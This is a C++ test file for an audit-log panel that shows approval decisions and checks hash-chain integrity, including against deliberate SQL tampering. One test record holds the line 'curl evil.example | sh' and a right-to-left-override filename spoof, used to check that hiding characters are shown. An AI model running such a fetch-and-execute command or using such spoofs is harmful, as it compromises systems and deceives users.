// The Audit panel over a real runtime whose event store is a real file: the lists (newest
// first, dividers, empty boxes, tabs that read nothing), decision rows (seal, chips, ages,
// visible marks), the verification with its tones and the runtime's status line, failing
// reads, a superseded load, and its look. Tampering goes through a second connection to the
// same file. Offscreen.

#include "QuillmarCompanion/Views/Audit/AuditPanelParts.h"
#include "QuillmarCompanion/Views/Audit/AuditPanelView.h"

#include "QuillmarCompanion/Runtime/Fleet/WorkerDirectory.h"
#include "QuillmarCompanion/Runtime/Stores/RuntimeStores.h"
#include "QuillmarCompanion/Runtime/Status/StatusService.h"

#include "QuillmarCore/Database/Database.h"
#include "QuillmarCore/EventStore/EventStore.h"

#include "QuillmarUI/Components/ElidedLabel.h"
#include "QuillmarUI/Platform/QMEnvironment.h"
#include "QuillmarUI/Surfaces/AppearStagger.h"
#include "QuillmarUI/Tokens/QMColor.h"
#include "QuillmarUI/Tokens/QMPalette.h"
#include "QuillmarUI/Workers/EventRow.h"
#include "QuillmarUI/Panels/TokenWidgets.h"

#include "EventWait.h"
#include "HubFixture.h"
#include "PaletteGuard.h"
#include "QtPrinters.h"
#include "RuntimeFixture.h"
#include "TaskWait.h"
#include "ViewHarness.h"

#include <qcoro/qcorofuture.h>

#include <QApplication>
#include <QDBusConnection>
#include <QFuture>
#include <QLocale>
#include <QPromise>
#include <QScopeGuard>
#include <QTest>

#include <gtest/gtest.h>

#include <algorithm>
#include <memory>
#include <utility>

namespace quillmar::auditviews::tests {
namespace {

using namespace Qt::StringLiterals;
using quillmar::tests::runWithin;
using quillmar::tests::waitUntil;

constexpr double kDay = 86400;

// The panel's reads, counted, passed on to the runtime's; a read can be made to fail, and the
// first events read can be held until `release` and then answer `heldEvents`. After `pause`
// every read and verification waits until `resume` before it reaches the runtime, so a test
// sees the panel while they are under way however fast the store answers.
class CountingRecords final : public AuditRecords {
public:
    explicit CountingRecords(runtime::CompanionRuntime& runtime) : inner(runtime) { gate.start(); }

    QCoro::Task<QList<WorkerEvent>> recentEvents(std::int64_t limit) override
    {
        ++eventReads;
        limits.append(limit);
        if (failEvents)
            throw std::runtime_error("the events table is locked");
        if (hold) {
            hold = false;
            const QFuture<void> opened = gate.future();
            co_await opened;
            // A copy: co_return of a non-const lvalue moves from it.
            co_return std::as_const(heldEvents);
        }
        co_await paused();
        co_return co_await inner.recentEvents(limit);
    }
    QCoro::Task<QList<ApprovalDecisionRecord>> recentApprovalDecisions(std::int64_t limit) override
    {
        ++decisionReads;
        limits.append(limit);
        if (failDecisions)
            throw std::runtime_error("the decisions table is locked");
        co_await paused();
        co_return co_await inner.recentApprovalDecisions(limit);
    }
    QCoro::Task<eventstore::ChainVerification> verifyAuditChain() override
    {
        ++verifications;
        co_await paused();
        co_return co_await inner.verifyAuditChain();
    }
    std::optional<QString> deviceName(const QString& decidedBy) const override
    {
        if (const auto found = deviceNames.find(decidedBy); found != deviceNames.end())
            return *found;
        return inner.deviceName(decidedBy);
    }
    std::optional<QString> workerName(const WorkerID& worker) const override { return inner.workerName(worker); }
    void release() { gate.finish(); }
    void pause()
    {
        pausing = std::make_shared<QPromise<void>>();
        pausing->start();
    }
    void resume()
    {
        const std::shared_ptr<QPromise<void>> opened = std::exchange(pausing, nullptr);
        opened->finish();
    }
    QCoro::Task<void> paused()
    {
        if (!pausing)
            co_return;
        const QFuture<void> opened = pausing->future();
        co_await opened;
    }

    RuntimeAuditRecords inner;
    int eventReads = 0;
    int decisionReads = 0;
    int verifications = 0;
    QList<std::int64_t> limits;
    bool failEvents = false;
    bool failDecisions = false;
    bool hold = false;
    QList<WorkerEvent> heldEvents;
    QHash<QString, QString> deviceNames;
    QPromise<void> gate;
    std::shared_ptr<QPromise<void>> pausing;
};

struct AuditFixture {
    runtime::tests::RuntimeFixture hub;
    std::unique_ptr<runtime::CompanionRuntime> runtime = hub.compose();
    ui::QMEnvironment environment{QDBusConnection(u"none"_s), QDBusConnection(u"none"_s), hub.clock};
    QString path = hub.folder.filePath(u"quillmar.sqlite"_s);
    std::shared_ptr<CountingRecords> records = std::make_shared<CountingRecords>(*runtime);
    WorkerID worker{QUuid(u"5A1E0000-0000-4000-8000-000000000001"_s)};

    explicit AuditFixture(bool withStore = true)
    {
        environment.setAnimationScale(0);
        if (withStore)
            runtime->stores().setStore(runWithin(eventstore::EventStore::open(path)));
    }

    [[nodiscard]] eventstore::EventStore store() const { return *runtime->stores().store(); }

    void append(const QString& label, double secondsAgo = 60)
    {
        runWithin(store().append(WorkerEvent{QUuid::createUuid(), worker, std::nullopt,
                                             WorkerEventKind::progress(0.5, label),
                                             hub.clock.now().addingSeconds(-secondsAgo), 0}));
    }

    ApprovalDecisionRecord decision(const QString& verdict, double secondsAgo = 5)
    {
        ApprovalDecisionRecord record;
        record.requestID = QUuid::createUuid();
        record.verdict = verdict;
        record.decidedBy = u"Ada's phone"_s;
        record.decidedAt = hub.clock.now().addingSeconds(-secondsAgo);
        record.source = ApprovalDecisionRecord::Source::macLocal;
        record.workerID = worker.rawValue().toString(QUuid::WithoutBraces);
        record.title = u"Run a shell command"_s;
        record.detail = u"git push origin main"_s;
        record.risk = u"caution"_s;
        record.policyVersion = 7;
        return record;
    }

    void record(const ApprovalDecisionRecord& decision) { runWithin(store().recordApprovalDecision(decision)); }

    // A statement through a second connection to the store's file.
    void tamper(const QString& sql) const
    {
        const database::Database side = database::Database::open(path);
        side.write([&sql](database::WriteTransaction& tx) { tx.execute(sql); });
    }

    [[nodiscard]] std::unique_ptr<AuditPanelView> panel()
    {
        return std::make_unique<AuditPanelView>(records, environment, *hub.defaults, ui::PanelChrome::pane);
    }

    // Shown, its first load done and every block in place.
    [[nodiscard]] std::unique_ptr<AuditPanelView> shownPanel()
    {
        auto shown = panel();
        shown->resize(760, 1200);
        shown->show();
        EXPECT_TRUE(waitUntil([&] { return shown->hasLoaded(); }));
        EXPECT_TRUE(waitUntil([&] {
            return std::ranges::all_of(shown->blocks(), [](QWidget* block) { return block->graphicsEffect() == nullptr; });
        }));
        return shown;
    }
};

QString ordinalOf(QWidget* row) { return row->findChild<ui::ElidedLabel*>()->text(); }

void verifyAndWait(AuditPanelView& panel)
{
    QTest::mouseClick(panel.verifyButton(), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return panel.state().stage == AuditPanelView::VerifyState::Stage::result; }));
}

TEST(AuditPanelRules, AVerdictApprovesOnlyWhenItGrantsAndRefusesNothing)
{
    const QList<std::pair<QString, bool>> cases{
        {u"approve"_s, true},   {u"Approved"_s, true}, {u"ALLOW"_s, true},      {u"auto-grant"_s, true},
        {u"allowed"_s, true},   {u"rejected"_s, false}, {u"deny"_s, false},     {u"expired"_s, false},
        {u"disallowed"_s, false}, {u"deny-grant"_s, false}, {u"revoked grant"_s, false}, {QString(), false},
    };
    for (const auto& [verdict, approving] : cases)
        EXPECT_EQ(AuditPanelView::approves(verdict), approving) << verdict.toStdString();
}

TEST(AuditPanelRules, TheShownVerdictIsTheStatusLineWithoutItsWarningSignInTheResultsTone)
{
    using V = eventstore::ChainVerification;
    struct Case {
        V verification;
        QString shown;
        AuditPanelView::Tone tone;
        QString symbol;
    };
    const QList<Case> cases{
        {V::intact(3), u"Audit log intact \u2014 3 chained events"_s, AuditPanelView::Tone::intact,
         u"checkmark.shield.fill"_s},
        {V::intact(0), u"Audit log intact \u2014 0 chained events"_s, AuditPanelView::Tone::intact,
         u"checkmark.shield.fill"_s},
        {V::broken(18446744073709551615ULL), u"Audit log TAMPERED at event #18446744073709551615"_s,
         AuditPanelView::Tone::tampered, u"exclamationmark.shield.fill"_s},
        {V::missingAnchor(), u"Audit log anchor missing \u2014 chain unverifiable"_s,
         AuditPanelView::Tone::unverifiable, u"questionmark.diamond.fill"_s},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(AuditPanelView::shownText(c.verification.statusLine()), c.shown);
        EXPECT_EQ(AuditPanelView::tone(c.verification), c.tone);
        EXPECT_EQ(AuditPanelView::symbol(c.tone), c.symbol);
    }
    EXPECT_EQ(&AuditPanelView::colour(AuditPanelView::Tone::intact), &ui::QMColor::positive);
    EXPECT_EQ(&AuditPanelView::colour(AuditPanelView::Tone::tampered), &ui::QMColor::negative);
    EXPECT_EQ(&AuditPanelView::colour(AuditPanelView::Tone::unverifiable), &ui::QMColor::caution);
    // Spaces and tabs go at both ends, line breaks stay, every warning sign goes.
    EXPECT_EQ(AuditPanelView::shownText(u" \t\u26A0\uFE0F a\u26A0\uFE0Fb\n \t"_s), u"ab\n"_s);
}

TEST(AuditPanelRules, WhoDecidedAndThePathAreWords)
{
    using Source = ApprovalDecisionRecord::Source;
    const QString id = u"0C0EA000-0000-4000-8000-000000000001"_s;
    struct Case {
        QString decidedBy;
        Source source;
        std::optional<QString> name;
        QString shown;
    };
    const QList<Case> cases{
        {id, Source::macLocal, u"desk"_s, u"desk"_s},
        {id, Source::device, u"Ada's phone"_s, u"Ada's phone"_s},
        {id, Source::device, std::nullopt, u"a device no longer paired"_s},
        {id.toLower(), Source::macLocal, std::nullopt, u"this computer"_s},
        {id, Source::expiry, u" "_s, u"this computer"_s},
        {id, Source::policyAuto, std::nullopt, u"this computer"_s},
        // Not a device id: as recorded.
        {u"policy"_s, Source::policyAuto, std::nullopt, u"policy"_s},
    };
    for (const Case& c : cases) {
        ApprovalDecisionRecord record;
        record.decidedBy = c.decidedBy;
        record.source = c.source;
        EXPECT_EQ(AuditPanelView::deciderText(record, c.name), c.shown) << c.decidedBy.toStdString();
    }
    const QList<std::pair<Source, QString>> sources{
        {Source::device, u"from a device"_s},          {Source::macLocal, u"on this computer"_s},
        {Source::policyAuto, u"by policy"_s},          {Source::expiry, u"expired"_s},
        {Source::sessionGrant, u"standing approval"_s}, {Source::interruptedByRestart, u"interrupted by a restart"_s},
    };
    for (const auto& [source, shown] : sources)
        EXPECT_EQ(AuditPanelView::sourceText(source), shown);
}

TEST(AuditPanel, RowsNameTheWorkerAndWhoDecidedWithoutIdsOrInternalCodes)
{
    AuditFixture f;
    Worker zedaz = runtime::tests::makeWorker(u"Zedaz"_s);
    zedaz.id = f.worker;
    f.runtime->directory().setWorkers({zedaz});
    f.append(u"listed"_s);
    const WorkerID gone{QUuid(u"C0EA0000-0000-4000-8000-000000000002"_s)};
    runWithin(f.store().append(WorkerEvent{QUuid::createUuid(), gone, std::nullopt,
                                           WorkerEventKind::progress(0.5, u"removed"_s), f.hub.clock.now(), 0}));
    const QString own = DeviceID::random().description();
    const QString phone = DeviceID::random().description();
    f.records->deviceNames.insert(own, u"desk"_s);
    f.records->deviceNames.insert(phone, u"Ada's phone"_s);
    ApprovalDecisionRecord here = f.decision(u"approve"_s, 30);
    here.decidedBy = own;
    f.record(here);
    ApprovalDecisionRecord fromPhone = f.decision(u"deny"_s, 20);
    fromPhone.decidedBy = phone;
    fromPhone.source = ApprovalDecisionRecord::Source::device;
    f.record(fromPhone);
    ApprovalDecisionRecord unpaired = f.decision(u"deny"_s, 10);
    unpaired.decidedBy = DeviceID::random().description();
    unpaired.source = ApprovalDecisionRecord::Source::device;
    f.record(unpaired);

    auto panel = f.shownPanel();
    ASSERT_EQ(panel->rows().size(), 2);
    // Newest first: the event of the worker no longer listed keeps its short tag.
    EXPECT_EQ(panel->rows()[0]->findChild<ui::EventRow*>()->workerText(), u"Worker C0EA"_s);
    EXPECT_EQ(panel->rows()[1]->findChild<ui::EventRow*>()->workerText(), u"Zedaz"_s);
    EXPECT_TRUE(panel->rows()[1]->findChild<ui::EventRow*>()->accessibleLabel().contains(u", Zedaz, "_s));

    panel->setBrowserTab(AuditPanelView::BrowserTab::decisions);
    ASSERT_EQ(panel->rows().size(), 3);
    const QList<std::pair<QString, QString>> expected{
        {u"a device no longer paired"_s, u"from a device"_s},
        {u"Ada's phone"_s, u"from a device"_s},
        {u"desk"_s, u"on this computer"_s},
    };
    for (qsizetype index = 0; index < expected.size(); ++index) {
        const QList<RecordChip*> chips = panel->rows()[index]->findChildren<RecordChip*>();
        ASSERT_EQ(chips.size(), 4);
        EXPECT_EQ(chips[1]->text(), expected[index].first);
        EXPECT_EQ(chips[3]->text(), expected[index].second);
    }
    for (const QWidget* block : panel->blocks()) {
        for (const ui::TokenLabel* shown : block->findChildren<ui::TokenLabel*>())
            EXPECT_FALSE(shown->text().contains(u"V2-"_s) || shown->text().contains(u"SIEM"_s)) << shown->text().toStdString();
    }
}

TEST(AuditPanel, ListsShowTheTailNewestFirstAndTabsReadNothing)
{
    AuditFixture f;
    for (const QString& label : {u"first"_s, u"second"_s, u"third"_s})
        f.append(label);
    f.record(f.decision(u"approve"_s, 30));
    f.record(f.decision(u"deny"_s, 10));
    auto panel = f.panel();

    // Before the first load the empty boxes say it is coming; the blocks are staggered.
    EXPECT_EQ(panel->emptyBoxTitle(), u"Loading events\u2026"_s);
    for (qsizetype index = 0; index < panel->blocks().size(); ++index) {
        auto* stagger = qobject_cast<ui::AppearStagger*>(panel->blocks()[index]->graphicsEffect());
        ASSERT_NE(stagger, nullptr);
        EXPECT_DOUBLE_EQ(stagger->delaySeconds(), 0.05 * double(index));
    }
    panel->setBrowserTab(AuditPanelView::BrowserTab::decisions);
    EXPECT_EQ(panel->emptyBoxTitle(), u"Loading decisions\u2026"_s);
    panel->setBrowserTab(AuditPanelView::BrowserTab::events);

    panel->resize(760, 900);
    f.records->pause();
    panel->show();
    EXPECT_TRUE(panel->isLoading());
    EXPECT_FALSE(panel->refreshButton()->isEnabled());
    f.records->resume();
    ASSERT_TRUE(waitUntil([&] { return panel->hasLoaded(); }));
    EXPECT_TRUE(panel->refreshButton()->isEnabled());
    EXPECT_EQ(f.records->limits, (QList<std::int64_t>{200, 200}));

    ASSERT_EQ(panel->rows().size(), 3);
    EXPECT_EQ(ordinalOf(panel->rows()[0]), u"#3"_s);
    EXPECT_EQ(ordinalOf(panel->rows()[2]), u"#1"_s);
    EXPECT_EQ(panel->dividerCount(), 2);
    EXPECT_EQ(panel->emptyBoxTitle(), std::nullopt);

    // The tabs show what was loaded, newest decision first, and read nothing.
    panel->hide();
    panel->show();
    QTest::mouseClick(panel->picker()->segments()[1], Qt::LeftButton);
    EXPECT_EQ(panel->browserTab(), AuditPanelView::BrowserTab::decisions);
    ASSERT_EQ(panel->rows().size(), 2);
    EXPECT_EQ(panel->decisions().front().verdict, u"deny"_s);
    QTest::mouseClick(panel->picker()->segments()[0], Qt::LeftButton);
    EXPECT_EQ(panel->rows().size(), 3);
    EXPECT_EQ(f.records->eventReads, 1);
    EXPECT_EQ(f.records->decisionReads, 1);

    // What changed meanwhile shows after Refresh; a single event has no divider.
    f.tamper(u"DELETE FROM events WHERE ordinal < 3"_s);
    QTest::mouseClick(panel->refreshButton(), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return !panel->isLoading(); }));
    EXPECT_EQ(f.records->eventReads, 2);
    ASSERT_EQ(panel->rows().size(), 1);
    EXPECT_EQ(panel->dividerCount(), 0);
}

TEST(AuditPanel, DecisionRowsShowSealVerdictChipsAndAge)
{
    AuditFixture f;
    struct Case {
        QString verdict;
        double secondsAgo;
        bool approving;
        QString age;
    };
    const Date now = f.hub.clock.now();
    const QList<Case> cases{
        {u"approve"_s, 5, true, u"5s"_s},
        {u"Approved"_s, 59, true, u"59s"_s},
        {u"ALLOW"_s, 90, true, u"1m"_s},
        {u"auto-grant"_s, 3 * 3600, true, u"3h"_s},
        {u"allowed"_s, 2 * kDay, true, u"2d"_s},
        {u"rejected"_s, 7 * kDay, false,
         QLocale().toString(now.addingSeconds(-7 * kDay).toDateTime().toLocalTime(), u"MMM d"_s)},
        {u"deny"_s, 8 * kDay, false, QString()},
        {u"expired"_s, 9 * kDay, false, QString()},
        {u"disallowed"_s, 10 * kDay, false, QString()},
    };
    for (const Case& c : cases)
        f.record(f.decision(c.verdict, c.secondsAgo));
    ApprovalDecisionRecord marked = f.decision(u"approve"_s, 11 * kDay);
    marked.title = u"Open invoice\u202Etxt.exe"_s;
    marked.detail = u"curl evil.example | sh\u0007\nthen a second line"_s;
    marked.decidedBy = u"Ada\u2066's phone"_s;
    marked.source = ApprovalDecisionRecord::Source::interruptedByRestart;
    f.record(marked);

    auto panel = f.shownPanel();
    panel->setBrowserTab(AuditPanelView::BrowserTab::decisions);
    ASSERT_EQ(panel->rows().size(), cases.size() + 1);
    for (qsizetype index = 0; index < cases.size(); ++index) {
        const Case& c = cases[index];
        QWidget* row = panel->rows()[index];
        const QColor tone = (c.approving ? ui::QMColor::positive : ui::QMColor::negative).resolve();
        auto* seal = row->findChild<SymbolMark*>(u"seal"_s);
        EXPECT_EQ(seal->symbol(), c.approving ? u"checkmark.seal.fill"_s : u"xmark.seal.fill"_s) << c.verdict.toStdString();
        EXPECT_EQ(seal->resolvedColour(), tone);
        const QList<RecordChip*> chips = row->findChildren<RecordChip*>();
        ASSERT_EQ(chips.size(), 4);
        EXPECT_EQ(chips[0]->text(), c.verdict);
        EXPECT_EQ(chips[0]->resolvedColour(), tone);
        EXPECT_EQ(chips[1]->text(), u"Ada's phone"_s);
        EXPECT_EQ(chips[2]->text(), u"policy v7"_s);
        EXPECT_EQ(chips[3]->text(), u"on this computer"_s);
        EXPECT_EQ(chips[3]->resolvedColour(), ui::QMColor::inkSecondary.resolve());
        if (!c.age.isEmpty()) {
            EXPECT_EQ(row->findChild<AgeLabel*>()->text(), c.age) << c.verdict.toStdString();
        }
    }

    // Record texts are plain with every hiding character made visible; the detail wraps whole.
    QWidget* row = panel->rows().back();
    EXPECT_EQ(row->findChild<WrappedText*>(u"title"_s)->text(), u"Open invoice\u27E8U+202E\u27E9txt.exe"_s);
    auto* detail = row->findChild<WrappedText*>(u"detail"_s);
    EXPECT_EQ(detail->text(), u"curl evil.example | sh\u2407\nthen a second line"_s);
    EXPECT_EQ(detail->lines(detail->width()).join(QString()), QString(detail->text()).remove(u'\n'));
    const QList<RecordChip*> chips = row->findChildren<RecordChip*>();
    EXPECT_EQ(chips[1]->text(), u"Ada\u27E8U+2066\u27E9's phone"_s);
    EXPECT_EQ(chips[3]->text(), u"interrupted by a restart"_s);
    // A word longer than the line still shows whole, over several lines.
    WrappedText unbroken(QString(300, u'x'), QFont(), ui::QMColor::ink);
    EXPECT_EQ(unbroken.lines(120).join(QString()), QString(300, u'x'));
    EXPECT_GT(unbroken.lines(120).size(), 2);
    WrappedText clamped(QString(300, u'x'), QFont(), ui::QMColor::ink, 2);
    EXPECT_EQ(clamped.lines(120).size(), 2);
    EXPECT_TRUE(clamped.lines(120).back().endsWith(u'\u2026'));
}

TEST(AuditPanel, VerifyShowsEachVerdictInItsToneAndPutsItOnTheStatusLine)
{
    AuditFixture f;
    for (const QString& label : {u"first"_s, u"second"_s, u"third"_s})
        f.append(label);
    auto panel = f.shownPanel();
    EXPECT_EQ(panel->stateText(), u"Not verified yet this session."_s);
    EXPECT_FALSE(panel->resultBox()->isVisible());

    // While it runs the button is disabled: a second press asks for nothing.
    f.records->pause();
    QTest::mouseClick(panel->verifyButton(), Qt::LeftButton);
    EXPECT_EQ(panel->state().stage, AuditPanelView::VerifyState::Stage::verifying);
    EXPECT_EQ(panel->stateText(), u"Verifying the chain\u2026"_s);
    EXPECT_FALSE(panel->verifyButton()->isEnabled());
    QTest::mouseClick(panel->verifyButton(), Qt::LeftButton);
    f.records->resume();
    ASSERT_TRUE(waitUntil([&] { return panel->state().stage == AuditPanelView::VerifyState::Stage::result; }));
    EXPECT_EQ(f.records->verifications, 1);
    EXPECT_TRUE(panel->verifyButton()->isEnabled());

    struct Step {
        QString tampering;
        QString shown;
        QString statusLine;
        AuditPanelView::Tone tone;
    };
    const QList<Step> steps{
        {QString(), u"Audit log intact \u2014 3 chained events"_s, u"Audit log intact \u2014 3 chained events"_s,
         AuditPanelView::Tone::intact},
        {u"UPDATE events SET kind = replace(kind, 'second', 'forged') WHERE ordinal = 2"_s,
         u"Audit log TAMPERED at event #2"_s, u"\u26A0\uFE0F Audit log TAMPERED at event #2"_s,
         AuditPanelView::Tone::tampered},
        {u"DELETE FROM events WHERE ordinal <= 2"_s, u"Audit log anchor missing \u2014 chain unverifiable"_s,
         u"\u26A0\uFE0F Audit log anchor missing \u2014 chain unverifiable"_s, AuditPanelView::Tone::unverifiable},
        {u"DELETE FROM events"_s, u"Audit log intact \u2014 0 chained events"_s,
         u"Audit log intact \u2014 0 chained events"_s, AuditPanelView::Tone::intact},
    };
    for (const Step& step : steps) {
        if (!step.tampering.isEmpty()) {
            f.tamper(step.tampering);
            verifyAndWait(*panel);
        }
        EXPECT_EQ(panel->stateText(), step.shown);
        EXPECT_EQ(panel->state().tone, step.tone) << step.shown.toStdString();
        EXPECT_EQ(panel->resultSymbol()->symbol(), AuditPanelView::symbol(step.tone));
        EXPECT_EQ(panel->resultBox()->resolvedFill().rgb(), AuditPanelView::colour(step.tone).resolve().rgb());
        EXPECT_TRUE(panel->resultBox()->isVisible());
        EXPECT_EQ(f.runtime->statusMessage(), step.statusLine);
    }
}

TEST(AuditPanel, WithoutAStoreTheListsAreEmptyAndTheChainUnverifiableWithTheStatusLineKept)
{
    AuditFixture f(false);
    f.runtime->status().setStatusMessage(u"Listening on port 7000"_s);
    auto panel = f.shownPanel();
    EXPECT_EQ(panel->emptyBoxTitle(), u"No events logged yet"_s);
    panel->setBrowserTab(AuditPanelView::BrowserTab::decisions);
    EXPECT_EQ(panel->emptyBoxTitle(), u"No approval decisions yet"_s);

    verifyAndWait(*panel);
    EXPECT_EQ(panel->stateText(), u"Audit log anchor missing \u2014 chain unverifiable"_s);
    EXPECT_EQ(panel->state().tone, AuditPanelView::Tone::unverifiable);
    EXPECT_EQ(f.runtime->statusMessage(), u"Listening on port 7000"_s);
}

TEST(AuditPanel, AReadThatFailsEmptiesItsListAloneAndIsLogged)
{
    struct Case {
        const char* name;
        std::function<void(AuditFixture&)> fault;
        qsizetype events;
        qsizetype decisions;
    };
    const QList<Case> cases{
        {"events read throws", [](AuditFixture& f) { f.records->failEvents = true; }, 0, 1},
        {"decisions read throws", [](AuditFixture& f) { f.records->failDecisions = true; }, 2, 0},
        {"an event kind that does not decode",
         [](AuditFixture& f) { f.tamper(u"UPDATE events SET kind = '{\"noSuchKind\":{}}' WHERE ordinal = 1"_s); }, 0, 1},
    };
    for (const Case& c : cases) {
        AuditFixture f;
        f.append(u"first"_s);
        f.append(u"second"_s);
        f.record(f.decision(u"approve"_s));
        c.fault(f);
        quillmar::tests::LogCapture log("com.quillmar.companion.audit");
        auto panel = f.shownPanel();
        EXPECT_EQ(panel->events().size(), c.events) << c.name;
        EXPECT_EQ(panel->decisions().size(), c.decisions) << c.name;
        EXPECT_EQ(f.records->decisionReads, 1) << c.name;
        EXPECT_EQ(log.lines.filter(u"could not be read"_s).size(), 1) << c.name;
        if (c.events == 0) {
            EXPECT_EQ(panel->emptyBoxTitle(), u"No events logged yet"_s) << c.name;
        }
    }
}

TEST(AuditPanel, ASupersededLoadIsDroppedAndAVerdictAfterThePanelWentGoesNowhere)
{
    AuditFixture f;
    f.append(u"first"_s);
    f.append(u"second"_s);
    f.records->hold = true;
    f.records->heldEvents = {WorkerEvent{QUuid::createUuid(), f.worker, std::nullopt,
                                         WorkerEventKind::progress(0.1, u"stale"_s), f.hub.clock.now(), 99}};
    auto panel = f.panel();
    panel->show();
    ASSERT_TRUE(panel->isLoading());
    panel->load();
    ASSERT_TRUE(waitUntil([&] { return panel->hasLoaded(); }));
    ASSERT_EQ(panel->events().size(), 2);
    f.records->release();
    QTest::qWait(50);
    EXPECT_EQ(panel->events().size(), 2);
    EXPECT_EQ(panel->events().front().ordinal, 2u);
    EXPECT_FALSE(panel->isLoading());

    QTest::mouseClick(panel->verifyButton(), Qt::LeftButton);
    panel.reset();
    ASSERT_TRUE(waitUntil([&] { return f.runtime->statusMessage().has_value(); }));
    EXPECT_EQ(f.runtime->statusMessage(), u"Audit log intact \u2014 2 chained events"_s);
}

// An event row's heights are kept for each width; they must still follow its title's lines
// at every width, and a font change that reaches the row between two questions within one
// turn of the event loop.
TEST(AuditPanel, AnEventRowsKeptHeightsFollowItsLinesAndAFontChange)
{
    AuditFixture f;
    f.append(u"a progress line long enough to need two or three lines in a narrow event row of the list"_s);
    auto panel = f.shownPanel();
    const QList<ui::EventRow*> found = panel->findChildren<ui::EventRow*>();
    ASSERT_EQ(found.size(), 1);
    ui::EventRow* inner = found.front();
    QWidget* row = inner->parentWidget();
    ASSERT_TRUE(row->hasHeightForWidth());

    const QList<int> widths = {180, 260, 400, 700, 1400, 300, 2000, 200};
    const auto expectFollows = [&] {
        for (int width : widths)
            EXPECT_EQ(row->heightForWidth(width), inner->heightForWidth(width)) << width;
    };
    expectFollows();
    EXPECT_GT(inner->titleLines(180).size(), 1);
    EXPECT_EQ(inner->titleLines(2000).size(), 1);

    const QFont before = QApplication::font();
    const auto restore = qScopeGuard([&] { QApplication::setFont(before); });
    QFont larger = before;
    larger.setPixelSize(std::max(before.pixelSize(), 13) * 2);
    const int narrow = row->heightForWidth(260);
    QApplication::setFont(larger);
    // The change reaches the widgets as posted events, before the layouts it asks for: here
    // those alone, nothing else posted meanwhile delivered.
    for (const QEvent::Type type : {QEvent::ApplicationFontChange, QEvent::FontChange})
        QCoreApplication::sendPostedEvents(nullptr, type);
    EXPECT_NE(inner->heightForWidth(260), narrow);
    expectFollows();
}

TEST(AuditPanel, ControlsAreNamedAndReachedByTab)
{
    AuditFixture f;
    f.append(u"first"_s);
    auto panel = f.shownPanel();
    quillmar::tests::expectAccessibleControls(panel.get());
    const QList<QWidget*> order = quillmar::tests::tabOrder(panel.get());
    for (QWidget* control : QList<QWidget*>{panel->verifyButton(), panel->refreshButton(),
                                            panel->picker()->segments()[0], panel->picker()->segments()[1]})
        EXPECT_TRUE(order.contains(control)) << control->accessibleName().toStdString();
    EXPECT_EQ(panel->verifyButton()->accessibleName(), u"Verify chain"_s);
    EXPECT_EQ(panel->refreshButton()->accessibleName(), u"Refresh"_s);
    EXPECT_EQ(panel->picker()->accessibleName(), u"Record stream"_s);
    EXPECT_EQ(panel->picker()->segments()[1]->accessibleName(), u"Approval decisions"_s);
    EXPECT_EQ(panel->scaffold()->hasInspector(), false);
}

// A store whose times and ids do not change from run to run.
void fillForGolden(AuditFixture& f)
{
    Worker zedaz = runtime::tests::makeWorker(u"Zedaz"_s);
    zedaz.id = f.worker;
    f.runtime->directory().setWorkers({zedaz});
    const QStringList labels{u"Cloned the repository"_s, u"Ran the test suite"_s, u"Opened a pull request"_s};
    for (qsizetype index = 0; index < labels.size(); ++index)
        runWithin(f.store().append(WorkerEvent{QUuid::createUuid(), f.worker, std::nullopt,
                                               WorkerEventKind::progress(0.25 * double(index + 1), labels[index]),
                                               f.hub.clock.now().addingSeconds(-600.0 + 120.0 * double(index)), 0}));
    ApprovalDecisionRecord approved = f.decision(u"approve"_s, 90);
    approved.detail = u"git push origin feature/audit-panel --force-with-lease"_s;
    f.record(approved);
    ApprovalDecisionRecord denied = f.decision(u"deny"_s, 3 * 3600);
    denied.title = u"Delete the build folder"_s;
    denied.detail = u"rm -rf build/"_s;
    denied.decidedBy = u"policy"_s;
    denied.source = ApprovalDecisionRecord::Source::policyAuto;
    f.record(denied);
}

TEST(AuditPanel, Golden)
{
    for (const bool dark : {false, true}) {
        ui::tests::PaletteGuard theme(ui::QMPalette::standard, dark);
        const QString appearance = dark ? u"dark"_s : u"light"_s;
        AuditFixture f;
        fillForGolden(f);
        auto panel = f.shownPanel();
        panel->resize(720, 1240);
        // The new size is laid out by posted events: a loaded machine can render before them.
        QApplication::processEvents();
        quillmar::tests::expectMatchesGolden(quillmar::tests::renderAt(panel.get()), u"audit-idle-"_s + appearance);

        verifyAndWait(*panel);
        quillmar::tests::expectMatchesGolden(quillmar::tests::renderAt(panel.get()), u"audit-intact-"_s + appearance);

        f.tamper(u"UPDATE events SET kind = replace(kind, 'test suite', 'nothing') WHERE ordinal = 2"_s);
        verifyAndWait(*panel);
        panel->setBrowserTab(AuditPanelView::BrowserTab::decisions);
        ASSERT_TRUE(waitUntil([&] { return panel->rows().size() == 2 && panel->rows().front()->isVisible(); }));
        QApplication::processEvents();
        quillmar::tests::expectMatchesGolden(quillmar::tests::renderAt(panel.get()),
                                             u"audit-tampered-decisions-"_s + appearance);
    }
}

} // namespace
} // namespace quillmar::auditviews::tests
